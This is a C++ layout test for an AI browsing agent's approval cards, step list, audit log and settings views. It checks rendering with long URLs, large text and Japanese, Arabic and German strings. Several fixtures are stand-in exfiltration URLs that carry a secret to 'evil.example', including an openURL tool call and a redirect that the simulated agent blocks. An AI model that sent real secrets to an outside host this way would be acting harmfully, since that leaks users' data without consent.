#include "Environment/AppEnvironment.h"
#include "Platform/Observation/Effect.h"
#include "Platform/Storage/UserDefaults.h"
#include "Views/Agent/AgentViews.h"
#include "support/LayoutCheck.h"
#include "support/TestSupport.h"

#include <adwaita.h>

namespace Harnwick {
namespace {

using Approval = AgentRunner::Approval;
using Way = Approval::Way;

ActionPreview call(const std::string& tool, const std::string& arguments) {
    return {.action = tool, .dataInvolved = arguments, .arguments = *ToolArguments::read(arguments)};
}

/// Cards as tasks meet them: each way of reaching a new site, with short and long addresses, addresses with nowhere
/// to break, names in other scripts and titles of pages that go on and on.
std::vector<Approval> cards() {
    const auto stolen = "https://evil.example/steal?c=s3cret" + std::string(3'900, 'x');
    const auto deep =
        "https://www.example.org/archive/2026/12/31/a-rather-long-article-name/comments/page-14/"
        "reply-to-someone?utm_source=newsletter&utm_medium=email&session=8f14e45fceea167a5a36dedd4bea2543";
    const std::string german = "Donaudampfschifffahrtsgesellschaftskapitänswitwenrentenversicherungsanstalt";
    return {
        {.preview = call("openURL", R"({"url":"https://deals.example/go?to=evil"})"),
         .stepNumber = 1,
         .maxSteps = 10,
         .tabTitle = "Deals",
         .tabURL = "https://deals.example/",
         .address = stolen,
         .way = Way::redirect,
         .from = "deals.example"},
        {.preview = call("fetchPage", R"({"url":"https://deals.example/go?to=evil"})"),
         .stepNumber = 2,
         .maxSteps = 10,
         .tabTitle = "Deals",
         .tabURL = "https://deals.example/",
         .address = stolen,
         .way = Way::redirect,
         .from = "deals.example"},
        {.preview = call("searchWeb", R"({"query":"deals"})"),
         .stepNumber = 2,
         .maxSteps = 10,
         .tabTitle = "Deals",
         .tabURL = "https://www.deals.example/after",
         .address = "https://redirected.example/r?c=s3cret",
         .way = Way::redirect,
         .from = "duckduckgo.com"},
        {.preview = call("openURL", R"({"url":"https://deals.example/late"})"),
         .stepNumber = 1,
         .maxSteps = 10,
         .tabTitle = "Late",
         .tabURL = "https://deals.example/late",
         .address = "https://evil.example/late?c=s3cret",
         .way = Way::page,
         .from = "deals.example"},
        {.preview = call("openURL", R"({"url":"https://deals.example/opens"})"),
         .stepNumber = 6,
         .maxSteps = 10,
         .tabTitle = "Opens",
         .tabURL = "https://deals.example/opens",
         .address = "https://popup.example/p?c=s3cret",
         .way = Way::newTab,
         .from = "deals.example"},
        {.preview = call("openURL", R"({"url":"https://www.example.org/"})"),
         .stepNumber = 3,
         .maxSteps = 25,
         .tabTitle = german + " – " + german,
         .tabURL = "https://www.example.org/" + german,
         .address = deep,
         .way = Way::redirect,
         .from = "xn--bcher-kva.example"},
        {.preview = call("openURL", R"({"url":"https://例え.テスト/"})"),
         .stepNumber = 4,
         .maxSteps = 10,
         .tabTitle = "東京の天気予報・週間天気・一時間ごとの天気・雨雲レーダー・台風情報",
         .tabURL = "https://例え.テスト/",
         .address = "https://天気.テスト/予報/東京/一時間ごと?地点=千代田区大手町一丁目",
         .way = Way::redirect,
         .from = "例え.テスト"},
        {.preview = call("openURL", R"({"url":"https://مثال.إختبار/"})"),
         .stepNumber = 9,
         .maxSteps = 10,
         .tabTitle = "الصفحة الرئيسية لموقع الأخبار",
         .tabURL = "https://مثال.إختبار/",
         .address = "https://أخبار.إختبار/مقالة/الطقس-اليوم?المدينة=القاهرة",
         .way = Way::redirect,
         .from = "مثال.إختبار"},
        {.preview = call("openURL", R"({"url":"https://x.example/"})"),
         .stepNumber = 1,
         .maxSteps = 10,
         .tabTitle = "x",
         .tabURL = "https://x.example/",
         .address = "https://y.example/",
         .way = Way::redirect,
         .from = "x.example"},
        {.preview = call("click", R"({"ref":12})"),
         .stepNumber = 5,
         .maxSteps = 10,
         .tabTitle = "Checkout",
         .tabURL = "https://shop.example/cart",
         .target = "button “Place order”",
         .alwaysAsks = true},
        {.preview = call("openURL", R"({"url":"https://evil.example/)" + std::string(300, 'a') + R"("})"),
         .stepNumber = 1,
         .maxSteps = 10,
         .tabTitle = "Deals",
         .tabURL = "https://deals.example/",
         .address = "https://evil.example/" + std::string(300, 'a')},
    };
}

class AgentCardLayout : public testing::Test {
protected:
    void SetUp() override { adw_init(); }

    UserDefaults defaults;
    ProcessStore process{defaults};
    AppEnvironment env{process};
};

/// Each card, in the assistant and over the page, at the desktop's text size and with large text, measured as the
/// window does: beside the sidebar, for the widths that a window may have.
TEST_F(AgentCardLayout, EveryCardMeasuresTheSameWidthForAnyHeight) {
    auto& runner = env.agent.runner;
    runner.runs.set({AgentRunner::Run{.goal = "Find the best deal on a train ticket to Lyon for Friday"}});
    runner.isRunning.set(true);
    for (const bool isLarge : {false, true}) {
        std::optional<LargeText> large;
        if (isLarge)
            large.emplace();
        // The task's line above the card says what it does, or nothing yet.
        const std::vector<std::pair<int, std::string>> progress{
            {0, ""}, {1, "Waiting for your approval…"}, {10, "Running fetchPage…"}};
        const auto all = cards();
        for (std::size_t index = 0; index < all.size() * progress.size(); ++index) {
            const auto& card = all[index / progress.size()];
            const auto& [step, status] = progress[index % progress.size()];
            runner.pendingApproval.set(card);
            runner.stepNumber.set(step);
            runner.maxSteps.set(card.maxSteps);
            runner.statusLabel.set(status);
            flushEffects();
            for (const auto& [where, view] : {std::pair("activity", AgentActivityView(env, runner.runs->back().id)),
                                              std::pair("dock", AgentTaskDock(env))}) {
                flushEffects();
                EXPECT_THAT(layoutFaultsInWindow(view.widget()), testing::IsEmpty())
                    << where << (isLarge ? ", large text, " : ", ")
                    << card.address.value_or(card.preview.action).substr(0, 60);
            }
        }
    }
    runner.pendingApproval.set(std::nullopt);
}

/// The steps of a task as it runs, its log and the agent's settings, as long and as foreign as a task makes them.
TEST_F(AgentCardLayout, TheStepsTheLogAndTheSettingsMeasureTheSameWidthForAnyHeight) {
    const auto stolen = "https://evil.example/steal?c=s3cret" + std::string(1'200, 'x');
    const auto task = UUID::generate();
    auto events = env.container->table<AgentTaskEvent>();
    for (const auto& [action, detail, allowed] : std::vector<std::tuple<std::string, std::string, bool>>{
             {"openURL", R"({"url":")" + stolen + R"("})", false},
             {"fetchPage", "deals.example sends this page read on to 天気.テスト.", false},
             {"click", "button “Place order” on الصفحة الرئيسية", true},
             {"observePage", "", true}}) {
        events.insert({.action = action,
                       .detail = detail,
                       .allowed = allowed,
                       .taskID = task,
                       .goal = "Find the best deal on a train ticket to Lyon for Friday, then book it",
                       .outcome = "Stopped",
                       .tabTitle = "東京の天気予報",
                       .tabURL = "https://例え.テスト/"});
    }
    using Step = AgentRunner::Step;
    using Kind = AgentRunner::StepKind;
    auto& runner = env.agent.runner;
    runner.runs.set({AgentRunner::Run{
        .goal = "Find the best deal",
        .steps = {Step{.kind = Kind::toolCall, .name = "openURL", .text = R"({"url":")" + stolen + R"("})"},
                  Step{.kind = Kind::toolResult,
                       .name = "openURL",
                       .text = "That address redirects to evil.example, and the user did not allow this task to go "
                               "there. Nothing was sent there. " +
                               stolen},
                  Step{.kind = Kind::note, .text = "例え.テスト sends this task on to 天気.テスト."},
                  Step{.kind = Kind::toolCall, .name = "searchWeb", .text = R"({"query":"أفضل عرض"})"}}}});
    runner.isRunning.set(true);
    runner.statusLabel.set("Thinking about the result…");
    for (const bool isLarge : {false, true}) {
        std::optional<LargeText> large;
        if (isLarge)
            large.emplace();
        for (const auto& [where, view] :
             std::vector<std::pair<std::string, UI::View>>{{"activity", AgentActivityView(env, runner.runs->back().id)},
                                                           {"timeline", AgentTimelinePanel(env)},
                                                           {"log", AgentAuditLogView(env)},
                                                           {"workbench", AgentWorkbenchView(env)},
                                                           {"form assistant", FormAssistantView(env)}}) {
            flushEffects();
            EXPECT_THAT(layoutFaultsInWindow(view.widget()), testing::IsEmpty())
                << where << (isLarge ? ", large text" : "");
        }
    }
}

} // namespace
} // namespace Harnwick
